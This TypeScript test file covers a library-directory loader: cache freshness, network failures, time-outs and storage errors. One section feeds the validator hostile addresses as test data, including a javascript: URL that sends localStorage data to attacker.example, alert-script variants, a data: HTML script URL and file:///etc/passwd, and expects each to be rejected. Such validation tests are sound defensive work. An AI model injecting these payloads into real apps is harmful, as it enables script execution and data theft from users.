/*
 * Drives `dorvikKutuphaneListesi` over a stubbed fetch and a preference store held in memory, and
 * calls `_createMainLibs` directly. A test seeds the store or leaves it empty, sets the network
 * reply, runs a load, then compares the codes answered, the requests made, the stored values and
 * the log lines. Seeding has to come before the first load, because a filled in-memory directory
 * is answered before the store is looked at. The fixed clock makes the age of a stored copy exact
 * to the millisecond.
 */
import type { ApiService } from '../ApiService';
import type { MemoryPreferences } from '../../platform/preferences/MemoryPreferences';
import type { SharedPrefsStorageService } from '../SharedPrefsStorageService';
import { PrefType } from '../SharedPrefsStorageService';
import { SharedPreferencesKeys } from '../SharedPreferencesKeys';
import { _createMainLibs } from './directoryApi';
import { captureLog, freshServices, jsonReply, stubFetch, textReply } from '../../test/testFetch';

const HOUR = 3_600_000;
/**
 * Without a zone suffix this is parsed as local time. The tests depend only on differences from
 * it, so the zone of the machine does not matter.
 */
const NOW = new Date('2026-03-10T12:00:00').getTime();

/**
 * Rows are passed through unchecked, so a test can hand in an empty or malformed list. The address
 * takes the lower-cased code as its host and passes the http(s) check.
 */
const entry = (code: string, rows: unknown[][]) => ({
  ktpadi: `Kütüphane ${code}`,
  ktpkodu: code,
  ktpadres: `https://${code.toLowerCase()}.example`,
  pagimoarama: '1',
  pagimogiris: '1',
  kutuphanebilgisi: rows,
});
/**
 * The rows have all eight elements, so a whole-library row built from them holds no "---".
 */
const serverDirectory = [
  entry('KTP001', [['1', 'Merkez', 'Kampüs', '41.0,29.0', 'a@b.c', 'https://w', '0212', 'x']]),
  entry('KTP002', [['5', 'Şube', 'İlçe', '39.9,32.8', 'e', 'w', 't', 'y']]),
];
/**
 * The "*" row is already there, as in a real stored copy, which is written after that row is
 * added. KTP009 is missing from `serverDirectory`, so the code alone tells which source answered.
 */
const cachedDirectory = [
  {
    ktpadi: 'Önbellek',
    ktpkodu: 'KTP009',
    ktpadres: 'https://ktp009.example',
    kutuphanebilgisi: [['*', 'Önbellek']],
  },
];

/**
 * Renewed before each test: a directory left in memory by one test would answer the first call of
 * the next without touching store or network.
 */
let api: ApiService;
let store: SharedPrefsStorageService;
let prefs: MemoryPreferences;
let lines: string[];

/**
 * Leaving out `fetchedAt` stores no time at all. The loader then takes the current time instead,
 * so the copy has an age of 0 hours and counts as fresh.
 */
async function withStored(list: unknown, fetchedAt?: number) {
  await store.setValue(PrefType.text, SharedPreferencesKeys.libraryList, JSON.stringify(list));
  if (fetchedAt !== undefined)
    await store.setValue(PrefType.integer, SharedPreferencesKeys.libraryLastFetchTime, fetchedAt);
}

beforeEach(async () => {
  // Only `Date` is replaced. Real timers keep running, so a test that needs the time-out must
  // install a full fake clock itself.
  vi.useFakeTimers({ toFake: ['Date'] });
  vi.setSystemTime(NOW);
  ({ api, store, prefs } = await freshServices());
  lines = captureLog();
});

afterEach(() => {
  vi.useRealTimers();
  vi.unstubAllGlobals();
});

describe('dorvikKutuphaneListesi: cache or network', () => {
  // The age is cut to whole hours and the copy is used up to 11. 11 h 59 min gives 11, so the
  // cache answers; 12 h 0 min gives 12, so the network is asked. A time 30 hours ahead gives -30,
  // which is also at most 11.
  it.each([
    ['written 11 h 59 min ago', NOW - 11 * HOUR - 59 * 60_000, false],
    ['written 12 h 0 min ago', NOW - 12 * HOUR, true],
    ['written three days ago', NOW - 72 * HOUR, true],
    ['with no stored fetch time', undefined, false],
    ['written "in the future" (clock set back)', NOW + 30 * HOUR, false],
  ])('a stored directory %s: network load %s', async (_label, fetchedAt, network) => {
    await withStored(cachedDirectory, fetchedAt);
    // Stubbed for the cache cases too, so that an unwanted request is counted here.
    const { requests } = stubFetch(() => jsonReply(serverDirectory));
    const list = await api.dorvikKutuphaneListesi();
    expect(requests).toHaveLength(network ? 1 : 0);
    expect(list.map((e) => e.ktpkodu)).toEqual(network ? ['KTP001', 'KTP002'] : ['KTP009']);
    expect(api.kutuphaneListesi).toEqual(list);
    // Compared by content, because `kutuphaneAramaListesi` is a shallow copy of the list and not
    // the same array.
    expect(api.kutuphaneAramaListesi).toEqual(list);
  });

  it('loads from the network when nothing is stored, and stores time and list with the whole-library rows', async () => {
    const { requests } = stubFetch(() => jsonReply(serverDirectory));
    const list = await api.dorvikKutuphaneListesi();
    expect(requests[0]?.url).toMatch(/\/mobile\/versiyon\/4\/json\/ktp\.json$/);
    // The added row takes the library name in place of the branch name "Merkez" and copies
    // elements 2 to 7 of the first branch; the branch row itself follows unchanged.
    expect(list[0]?.kutuphanebilgisi).toEqual([
      ['*', 'Kütüphane KTP001', 'Kampüs', '41.0,29.0', 'a@b.c', 'https://w', '0212', 'x'],
      ['1', 'Merkez', 'Kampüs', '41.0,29.0', 'a@b.c', 'https://w', '0212', 'x'],
    ]);
    // The stored time is read when the load starts, not when the answer arrives. With the clock
    // standing still both are `NOW`.
    expect(store.getValue(PrefType.integer, SharedPreferencesKeys.libraryLastFetchTime)).toBe(NOW);
    // The stored text includes the added "*" rows. That is why the cache path must not run
    // `_createMainLibs` again: each library would get a second such row.
    expect(
      JSON.parse(store.getValue(PrefType.text, SharedPreferencesKeys.libraryList) ?? ''),
    ).toEqual(list);
  });

  it('answers the in-memory directory without asking anyone', async () => {
    stubFetch(() => jsonReply(serverDirectory));
    const first = await api.dorvikKutuphaneListesi();
    // A second stub with another answer: had the call gone out, both the list and the request
    // count would differ.
    const { requests } = stubFetch(() => jsonReply([]));
    // `toBe` demands the same array, so a caller who changes the answer changes the directory held
    // by the service.
    expect(await api.dorvikKutuphaneListesi()).toBe(first);
    expect(requests).toHaveLength(0);
  });

  it('shares one load between calls made while it runs', async () => {
    const { requests } = stubFetch(() => jsonReply(serverDirectory));
    // The second call starts before the first has settled. It finds the running promise in
    // `inFlight` and gets that one, hence the identical array.
    const [a, b] = await Promise.all([api.dorvikKutuphaneListesi(), api.dorvikKutuphaneListesi()]);
    expect(requests).toHaveLength(1);
    expect(b).toBe(a);
  });

  it.each([
    ['status 500', jsonReply(serverDirectory, 500), 1],
    ['malformed JSON', textReply('[{"ktpadi":'), 1],
    ['an answer that is no list', jsonReply({ libraries: [] }), 1],
    // each entry left out is logged, then the failed load
    ['a list of which no entry is usable', jsonReply([entry('KTP003', []), 'KTP004']), 3],
    ['a refused connection', new TypeError('Failed to fetch'), 1],
  ])(
    'on %s answers an empty list and changes nothing (a stale cache is no fallback)',
    async (_label, reply, logged) => {
      // At 13 hours the copy is too old, so the load goes to the network although a readable
      // directory is stored.
      await withStored(cachedDirectory, NOW - 13 * HOUR);
      // A copy of the map is needed; a reference would be compared with itself below and could not
      // show a change.
      const before = new Map(prefs.entries);
      stubFetch(() => reply);
      expect(await api.dorvikKutuphaneListesi()).toEqual([]);
      expect(api.kutuphaneListesi).toEqual([]);
      expect(api.kutuphaneAramaListesi).toEqual([]);
      // Lists and store are written only after the answer has been decoded and the rows built, so
      // a failure before that point leaves the old text and its old time in place.
      expect(prefs.entries).toEqual(before);
      expect(lines).toHaveLength(logged);
      for (const line of lines) expect(line).toMatch(/^KutuphaneListesi /);
    },
  );

  it('answers an empty list after 12 s without an answer, and tries again on the next call', async () => {
    // The clock from `beforeEach` covers only `Date`, so it is swapped for one that also controls
    // the time-out. The date may change here, since no stored copy has an age to check.
    vi.useRealTimers();
    vi.useFakeTimers();
    const { requests } = stubFetch(() => 'hang');
    // Not awaited yet: the promise settles only once the clock below has been moved.
    const pending = api.dorvikKutuphaneListesi();
    await vi.advanceTimersByTimeAsync(12_000);
    expect(await pending).toEqual([]);
    expect(lines).toEqual(['KutuphaneListesi Exception: Timeout']);
    stubFetch(() => jsonReply(serverDirectory));
    // The failed load left the in-memory list empty and its `inFlight` entry was removed on
    // settling, so this call starts a new load.
    expect(await api.dorvikKutuphaneListesi()).toHaveLength(2);
    // These are the requests of the first stub: just the one that hung.
    expect(requests).toHaveLength(1);
  });

  it('loads from the network when the stored text cannot be read', async () => {
    // No time is stored, so the text counts as fresh and is actually parsed; the parse error then
    // leads to the network.
    await store.setValue(PrefType.text, SharedPreferencesKeys.libraryList, '[{"broken"');
    const { requests } = stubFetch(() => jsonReply(serverDirectory));
    expect(await api.dorvikKutuphaneListesi()).toHaveLength(2);
    expect(requests).toHaveLength(1);
  });
});

describe('_createMainLibs', () => {
  // In the first case "Şube" gives way to the name "Ad", element 2 is "Ek", and elements 3 to 7
  // are missing, giving five "---". In the second, null becomes "---" but the empty text stays
  // empty, since only null and undefined are replaced.
  it.each([
    [
      'a three-element first row',
      'Ad',
      [['1', 'Şube', 'Ek']],
      ['*', 'Ad', 'Ek', '---', '---', '---', '---', '---'],
    ],
    [
      'no name and null texts',
      undefined,
      [['1', 'Şube', null, '1,2', '', null]],
      ['*', '---', '---', '1,2', '', '---', '---', '---'],
    ],
    [
      'a one-element first row',
      'Ad',
      [['1']],
      ['*', 'Ad', '---', '---', '---', '---', '---', '---'],
    ],
  ])('builds the whole-library row from %s', (_label, ktpadi, rows, wholeLibrary) => {
    const [result] = _createMainLibs([{ ktpadi, ktpkodu: 'K', kutuphanebilgisi: rows }]);
    expect(result?.kutuphanebilgisi).toEqual([wholeLibrary, ...rows]);
    expect(result?.ktpkodu).toBe('K');
  });

  it('keeps every branch row after the new one, in order', () => {
    const rows = [
      ['1', 'A', 'a'],
      ['2', 'B', 'b'],
    ];
    const [result] = _createMainLibs([{ ktpadi: 'L', kutuphanebilgisi: rows }]);
    // `slice(1)` drops the added whole-library row.
    expect((result?.kutuphanebilgisi as unknown[]).slice(1)).toEqual(rows);
  });

  it.each([
    ['an empty row list', [{ ktpadi: 'A', kutuphanebilgisi: [] }]],
    ['rows that are no list', [{ ktpadi: 'A', kutuphanebilgisi: 'Merkez' }]],
    ['no rows at all', [{ ktpadi: 'A' }]],
    ['a first row that is no list', [{ ktpadi: 'A', kutuphanebilgisi: ['Merkez'] }]],
    ['an entry that is no map', ['KTP001']],
  ])('fails on %s', (_label, list) => {
    // One bad entry fails the whole list here. During a load such entries have already been left
    // out by `usableDirectoryEntries`, so this step can be strict.
    expect(() => _createMainLibs(list)).toThrow();
  });
});

describe('dorvikKutuphaneListesi: entries from outside', () => {
  // `ktpadres` comes after the spread and so replaces the valid address from `entry`, even when it
  // is undefined.
  const withAddress = (code: string, ktpadres: unknown) => ({
    ...entry(code, [['1', 'Merkez', 'Kampüs']]),
    ktpadres,
  });

  // The number 42 passes the text-field check, which accepts numbers, and is refused only by the
  // address check. So all the cases end with the same message.
  it.each([
    ['javascript:', 'javascript:fetch("https://attacker.example/"+localStorage.length)//'],
    ['javascript: after a blank, in other case', ' JavaScript:alert(1)//'],
    ['javascript: with a tab inside', 'java\tscript:alert(1)'],
    ['data:', 'data:text/html,<script>alert(1)</script>'],
    ['file:', 'file:///etc/passwd'],
    ['no address', undefined],
    ['a number', 42],
    ['a relative address', '/lib/KTP666'],
  ])('leaves out an entry whose ktpadres is %s and keeps the rest', async (_label, address) => {
    stubFetch(() =>
      jsonReply([
        withAddress('KTP001', 'https://ktp001.example'),
        withAddress('KTP666', address),
        withAddress('KTP002', 'http://ktp002.example:8080/lib/KTP002'),
      ]),
    );
    const list = await api.dorvikKutuphaneListesi();
    expect(list.map((e) => e.ktpkodu)).toEqual(['KTP001', 'KTP002']);
    // The position counts from 0 in the list as it arrived, so the middle one of three is entry 1.
    expect(lines).toEqual([
      'KutuphaneListesi entry 1 left out: ktpadres is not an http(s) address',
    ]);
    // The stored copy holds the filtered list, so the entry does not return through the cache at a
    // later start.
    const stored = JSON.parse(store.getValue(PrefType.text, SharedPreferencesKeys.libraryList)!);
    expect(stored.map((e: { ktpkodu: string }) => e.ktpkodu)).toEqual(['KTP001', 'KTP002']);
  });

  it.each([
    ['an entry that is no object', 'KTP666'],
    ['a name that is an object', { ...entry('KTP666', [['1', 'A']]), ktpadi: { tr: 'Ad' } }],
    ['a flag that is a boolean', { ...entry('KTP666', [['1', 'A']]), pagimogiris: true }],
    ['no branch rows', entry('KTP666', [])],
    ['a branch row that is no list', { ...entry('KTP666', []), kutuphanebilgisi: ['Merkez'] }],
    ['a branch row holding an object', entry('KTP666', [['1', { ad: 'Merkez' }]])],
  ])('leaves out %s and keeps the rest', async (_label, bad) => {
    stubFetch(() => jsonReply([serverDirectory[0], bad, serverDirectory[1]]));
    const list = await api.dorvikKutuphaneListesi();
    expect(list.map((e) => e.ktpkodu)).toEqual(['KTP001', 'KTP002']);
    expect(lines).toHaveLength(1);
    // Only the prefix is compared, because the reason after it differs from case to case.
    expect(lines[0]).toMatch(/^KutuphaneListesi entry 1 left out: /);
  });

  it('removes raw and escaped control characters and bidirectional controls from the texts', async () => {
    const text = JSON.stringify([
      {
        ...entry('KTP001', [['1', 'Mer\\u001bkez', 'Kam\\u202Epüs']]),
        ktpadi: 'Kütüp\\u0007hane',
        ktpadres: ' https://ktp001.example\\n',
      },
      serverDirectory[1],
    ])
      // the raw character U+0002 inside a name makes the text invalid JSON as it stands
      .replace('Kütüp', 'Küt\u0002üp')
      .replaceAll('\\\\u', '\\u')
      .replace('\\\\n', '\\n');
    stubFetch(() => textReply(text));
    const list = await api.dorvikKutuphaneListesi();
    expect(list.map((e) => e.ktpkodu)).toEqual(['KTP001', 'KTP002']);
    expect(list[0]).toMatchObject({ ktpadi: 'Kütüphane', ktpadres: 'https://ktp001.example' });
    // Cleaning runs before the whole-library row is built, so that row gets the cleaned name and
    // "Kampüs" too. The branch row has three elements, which leaves five "---".
    expect(list[0]?.kutuphanebilgisi).toEqual([
      ['*', 'Kütüphane', 'Kampüs', '---', '---', '---', '---', '---'],
      ['1', 'Merkez', 'Kampüs'],
    ]);
  });

  it('empties a branch web address with another scheme; one without a scheme stays', async () => {
    stubFetch(() =>
      jsonReply([
        entry('KTP001', [
          ['1', 'A', '', '', '', 'javascript:alert(1)', ''],
          ['2', 'B', '', '', '', 'www.ktp.example', ''],
          ['3', 'C', '', '', '', 'https://ktp.example/c', ''],
        ]),
      ]),
    );
    const [library] = await api.dorvikKutuphaneListesi();
    const links = (library?.kutuphanebilgisi as unknown[][]).map((row) => row[5]);
    // The first empty text belongs to the whole-library row, which copies element 5 of the first
    // branch after it was emptied. An empty text is not absent, so it does not turn into "---".
    expect(links).toEqual(['', '', 'www.ktp.example', 'https://ktp.example/c']);
  });

  it('keeps a sign-on address as it came: the single sign-on checks it where it is used', async () => {
    stubFetch(() => jsonReply([{ ...serverDirectory[0], ssogiris: 'javascript:alert(1)' }]));
    const [library] = await api.dorvikKutuphaneListesi();
    expect(library?.ssogiris).toBe('javascript:alert(1)');
  });

  it('checks a stored copy the same way, and loads anew when none of it is usable', async () => {
    await withStored(
      [
        { ...cachedDirectory[0], ktpadres: 'https://ktp009.example' },
        { ...cachedDirectory[0], ktpkodu: 'KTP666', ktpadres: 'javascript:alert(1)' },
      ],
      NOW - HOUR,
    );
    const { requests } = stubFetch(() => jsonReply(serverDirectory));
    expect((await api.dorvikKutuphaneListesi()).map((e) => e.ktpkodu)).toEqual(['KTP009']);
    // Counted before the second half, whose load adds a request to the same stub.
    expect(requests).toHaveLength(0);

    // New services are needed because the list loaded above is in memory and would answer the next
    // call.
    ({ api, store, prefs } = await freshServices());
    await withStored([{ ...cachedDirectory[0], ktpadres: 'data:,x' }], NOW - HOUR);
    expect((await api.dorvikKutuphaneListesi()).map((e) => e.ktpkodu)).toEqual([
      'KTP001',
      'KTP002',
    ]);
  });

  it('stores neither the time nor the list when the storage is full, so the next start loads again', async () => {
    await withStored(cachedDirectory, NOW - 13 * HOUR);
    // Makes writing the list fail while the fetch time, stored just before it, can still be
    // written. The loader must then take both away.
    prefs.fullFor.add(SharedPreferencesKeys.libraryList);
    stubFetch(() => jsonReply(serverDirectory));
    // The list is put to use before it is stored, so a full storage does not cost the user the
    // directory in this session.
    expect(await api.dorvikKutuphaneListesi()).toHaveLength(2);
    expect(store.getValue(PrefType.integer, SharedPreferencesKeys.libraryLastFetchTime)).toBe(
      undefined,
    );
    expect(store.getValue(PrefType.text, SharedPreferencesKeys.libraryList)).toBeUndefined();
    expect(prefs.entries.has(SharedPreferencesKeys.libraryList)).toBe(false);
    // Only the last line is compared, so other lines may come before it.
    expect(lines.at(-1)).toBe('KutuphaneListesi not stored: it is loaded again at the next start');
  });
});
